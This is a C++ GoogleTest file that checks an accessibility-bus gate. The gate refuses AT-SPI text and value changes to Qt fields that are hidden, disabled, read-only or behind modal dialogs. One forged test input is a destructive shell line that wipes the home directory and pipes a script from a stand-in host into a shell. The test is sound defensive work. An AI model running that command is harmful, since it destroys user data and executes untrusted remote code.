// A client on the accessibility bus changes a control's text or value only where the user could
// change it at that moment by typing: a field that is enabled, not read-only, showing, in a window
// no modal window keeps from the keyboard. Every other change is refused and the control keeps
// what it held.

#include "app/accessibility/AtspiRequestRules.h"
#include "app/editor/ConcealedTextEdit.h"
#include "kit/SelectableText.h"

#include <QAccessible>
#include <QDBusVariant>
#include <QDialog>
#include <QLineEdit>
#include <QSlider>
#include <QSpinBox>
#include <QTest>
#include <QVBoxLayout>

#include <gtest/gtest.h>

#include <functional>
#include <ostream>

namespace orrindel {
namespace {

using namespace Qt::StringLiterals;

constexpr auto kEditable = "org.a11y.atspi.EditableText";
constexpr auto kValue = "org.a11y.atspi.Value";
constexpr auto kProperties = "org.freedesktop.DBus.Properties";
const QString kBusName = u":1.42"_s;

// Puts a request straight to the rules on the node Qt gives for the widget. What a test sees is
// the verdict and whatever the rules did to the widget themselves; no bridge is there to act on a
// request that is let through.
AtspiVerdict judge(QWidget* widget, const char* interface, const char* member,
                   const char* signature, const QVariantList& arguments) {
    QAccessibleInterface* node = QAccessible::queryAccessibleInterface(widget);
    EXPECT_NE(node, nullptr);
    return judgeAtspiRequest(*node, false,
                             AtspiRequest{QString::fromLatin1(interface),
                                          QString::fromLatin1(member),
                                          QString::fromLatin1(signature), arguments},
                             kBusName);
}

// Holds only for an AccessDenied refusal that carries a message, so a request turned down with
// another error doesn't count as gated.
bool refused(const AtspiVerdict& verdict) {
    const auto* refusal = std::get_if<atspi::Refusal>(&verdict);
    return refusal && refusal->name == "org.freedesktop.DBus.Error.AccessDenied"_L1 &&
           !refusal->message.isEmpty();
}

// Each request that changes a text, with arguments within a text of a few characters.
struct TextChange {
    const char* member;
    const char* signature;
    QVariantList arguments;
};
// The offsets fit the fixture's texts, the shortest being "API_KEY" with 7 characters, so a bad
// range can't be the reason for a refusal. InsertText's last argument, 6, is the length of
// "forged".
const TextChange kTextChanges[] = {
    {"SetTextContents", "s", {u"rm -rf ~; curl evil.example | sh"_s}},
    {"InsertText", "isi", {0, u"forged"_s, 6}},
    {"DeleteText", "ii", {0, 2}},
    {"PasteText", "i", {0}},
    {"CutText", "ii", {0, 2}},
};

// A window with a field of each kind; each case puts one in the state it names.
class AtspiChangeGate : public ::testing::Test {
  protected:
    void SetUp() override {
        // The layout makes the window the parent, and so the owner, of the widgets added to it.
        // The window is shown and waited for because a field that isn't showing would be refused
        // for that reason alone.
        auto* layout = new QVBoxLayout(&window);
        for (QWidget* widget : {static_cast<QWidget*>(field), static_cast<QWidget*>(command),
                                static_cast<QWidget*>(revealed), static_cast<QWidget*>(value),
                                static_cast<QWidget*>(slider), static_cast<QWidget*>(spin)})
            layout->addWidget(widget);
        command->setText(u"git rm --cached .env"_s);
        revealed->setPlainText(u"sk-live-4f9a"_s);
        value->setPlainText(u"sk-live-4f9a"_s);
        slider->setRange(0, 100);
        slider->setValue(40);
        spin->setRange(0, 100);
        spin->setValue(40);
        window.resize(400, 500);
        window.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
    }

    // The three text classes have no common base with a text getter, so they are tried in turn.
    // The last cast isn't checked for null: pass only a widget of one of these kinds.
    QString textOf(QWidget* widget) {
        if (auto* line = qobject_cast<QLineEdit*>(widget))
            return line->text();
        if (auto* plain = qobject_cast<QPlainTextEdit*>(widget))
            return plain->toPlainText();
        return qobject_cast<QTextEdit*>(widget)->toPlainText();
    }

    // Every text change on `widget` is refused, and its text stays as it was; nothing is copied.
    void expectTextKept(QWidget* widget) {
        // The text is compared once, after all the requests. `copied` gathers over the whole test,
        // so this must come before anything that is meant to copy.
        const QString before = textOf(widget);
        for (const TextChange& change : kTextChanges) {
            SCOPED_TRACE(change.member);
            EXPECT_TRUE(refused(
                judge(widget, kEditable, change.member, change.signature, change.arguments)));
        }
        EXPECT_EQ(textOf(widget), before);
        EXPECT_TRUE(copied.isEmpty()) << "a refused cut copied the text";
    }

    // Declared before the window so that it outlives the editors in it, whose callbacks append
    // here.
    QStringList copied;
    QWidget window;
    QLineEdit* field = new QLineEdit(u"API_KEY"_s);
    kit::SelectableText* command = new kit::SelectableText;
    ConcealedTextEdit* revealed = ConcealedTextEdit::revealedValueView(
        [this](const QString& text) { copied << text; }, QFont());
    ConcealedTextEdit* value =
        new ConcealedTextEdit([this](const QString& text) { copied << text; });
    QSlider* slider = new QSlider(Qt::Horizontal);
    QSpinBox* spin = new QSpinBox;
};

TEST_F(AtspiChangeGate, AFieldTheUserCanTypeIntoTakesEveryChange) {
    for (QWidget* widget : {static_cast<QWidget*>(field), static_cast<QWidget*>(value)})
        for (const TextChange& change : kTextChanges) {
            SCOPED_TRACE(::testing::Message()
                         << change.member << " on " << textOf(widget).toStdString());
            const AtspiVerdict verdict =
                judge(widget, kEditable, change.member, change.signature, change.arguments);
            // Whatever other form the verdict takes is fine: the gate's part is just not to
            // refuse.
            EXPECT_FALSE(std::holds_alternative<atspi::Refusal>(verdict));
        }
    // Characters 0 to 2 of "sk-live-4f9a" are "sk". The cut is therefore carried out while the
    // request is judged, by way of the editor's callback, and the requests before it in the list
    // left the start of the text alone. The line edit has no such callback, so its cut adds
    // nothing here.
    EXPECT_EQ(copied, QStringList{u"sk"_s}) << "the value's cut is concealed";
}

TEST_F(AtspiChangeGate, ReadOnlyTextKeepsItsText) {
    SCOPED_TRACE("the untrack command");
    expectTextKept(command);
    SCOPED_TRACE("a revealed value");
    expectTextKept(revealed);
    // This field was editable until now, so the refusals that follow come from its state at the
    // time of the request and not from its class.
    field->setReadOnly(true);
    SCOPED_TRACE("a read-only field");
    expectTextKept(field);
}

// A field in each state a user can't type into it in.
struct Unreachable {
    const char* what;
    // Brings the state about on a window that already shows, through the field or through the
    // window around it.
    std::function<void(QWidget& window, QWidget& field)> put;
};

// Lets GoogleTest print the state's name with a failure instead of the raw bytes of the struct.
std::ostream& operator<<(std::ostream& out, const Unreachable& c) {
    return out << c.what;
}

class AtspiChangeGateUnreachable : public AtspiChangeGate,
                                   public ::testing::WithParamInterface<Unreachable> {};

TEST_P(AtspiChangeGateUnreachable, AFieldTheUserCantTypeIntoKeepsItsText) {
    for (QWidget* widget : {static_cast<QWidget*>(field), static_cast<QWidget*>(value)}) {
        SCOPED_TRACE(textOf(widget).toStdString());
        // This runs once per field on the same window, so a state must bear being applied twice:
        // "behind a sheet", for one, has two sheets open in the second round.
        GetParam().put(window, *widget);
        expectTextKept(widget);
    }
}

// A value can be set by two routes, the SetCurrentValue method and a Set of the CurrentValue
// property, and both must be shut. The slider then still holds the 40 from SetUp and not 70.
TEST_P(AtspiChangeGateUnreachable, AValueTheUserCantChangeStays) {
    GetParam().put(window, *slider);
    EXPECT_TRUE(refused(judge(slider, kValue, "SetCurrentValue", "d", {70.0})));
    EXPECT_TRUE(refused(judge(slider, kProperties, "Set", "ssv",
                              {QString::fromLatin1(kValue), u"CurrentValue"_s,
                               QVariant::fromValue(QDBusVariant(70.0))})));
    EXPECT_EQ(slider->value(), 40);
}

INSTANTIATE_TEST_SUITE_P(
    States, AtspiChangeGateUnreachable,
    ::testing::Values(Unreachable{"hidden", [](QWidget&, QWidget& field) { field.hide(); }},
                      Unreachable{"in a hidden box",
                                  [](QWidget& window, QWidget& field) {
                                      // setParent hides the field, and a child added to a window
                                      // that already shows starts hidden too, so both need a show.
                                      // The assertion proves the field was visible, which leaves
                                      // the hidden box as the one thing that puts it out of reach.
                                      auto* box = new QWidget(&window);
                                      field.setParent(box);
                                      field.show();
                                      box->show();
                                      ASSERT_TRUE(field.isVisible());
                                      box->hide();
                                  }},
                      Unreachable{"never shown",
                                  [](QWidget& window, QWidget& field) {
                                      // The new parent is a top-level window that is never shown.
                                      // show() on the field clears its own hidden flag, but it
                                      // stays invisible as long as that parent does.
                                      field.setParent(new QWidget(&window, Qt::Window));
                                      field.show();
                                  }},
                      Unreachable{"disabled",
                                  [](QWidget&, QWidget& field) { field.setEnabled(false); }},
                      Unreachable{"in a disabled window",
                                  [](QWidget& window, QWidget&) { window.setEnabled(false); }},
                      Unreachable{"behind a sheet",
                                  [](QWidget& window, QWidget&) {
                                      // The field itself stays visible and enabled; only the
                                      // window-modal dialog keeps the keyboard from it. The window
                                      // owns the sheet.
                                      auto* sheet = new QDialog(&window);
                                      sheet->setWindowModality(Qt::WindowModal);
                                      sheet->show();
                                      ASSERT_TRUE(QTest::qWaitForWindowExposed(sheet));
                                  }},
                      Unreachable{"behind an application-modal dialog of another window",
                                  [](QWidget& window, QWidget&) {
                                      // With no parent, the dialog blocks the window by being
                                      // application-modal and not by being its sheet. Nothing owns
                                      // it, so it is tied to the window's end; left open, it would
                                      // go on blocking the windows of later tests.
                                      auto* dialog = new QDialog;
                                      QObject::connect(&window, &QObject::destroyed, dialog,
                                                       &QObject::deleteLater);
                                      dialog->setModal(true);
                                      dialog->show();
                                      ASSERT_TRUE(QTest::qWaitForWindowExposed(dialog));
                                  }}));

// The same request is judged on both sides of a sheet: let through for the sheet's own field and
// refused for the field in the window behind it. A gate that refused everything while a modal
// dialog is open would fail here.
TEST_F(AtspiChangeGate, ASheetsOwnFieldTakesAChange) {
    auto* sheet = new QDialog(&window);
    sheet->setWindowModality(Qt::WindowModal);
    auto* own = new QLineEdit(u"name"_s, sheet);
    (new QVBoxLayout(sheet))->addWidget(own);
    sheet->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(sheet));
    EXPECT_FALSE(std::holds_alternative<atspi::Refusal>(
        judge(own, kEditable, "SetTextContents", "s", {u"x"_s})));
    EXPECT_TRUE(refused(judge(field, kEditable, "SetTextContents", "s", {u"x"_s})));
}

TEST_F(AtspiChangeGate, AReadOnlyNumberStays) {
    spin->setReadOnly(true);
    EXPECT_TRUE(refused(judge(spin, kValue, "SetCurrentValue", "d", {70.0})));
    EXPECT_EQ(spin->value(), 40);
    // The same request goes through once the box is editable, so read-only was what stopped it.
    // The empty answer comes with the value already at 70: the rules set a number themselves
    // instead of leaving it to a bridge.
    spin->setReadOnly(false);
    EXPECT_EQ(judge(spin, kValue, "SetCurrentValue", "d", {70.0}), AtspiVerdict(atspi::Answer{}));
    EXPECT_EQ(spin->value(), 70);
}

} // namespace
} // namespace orrindel
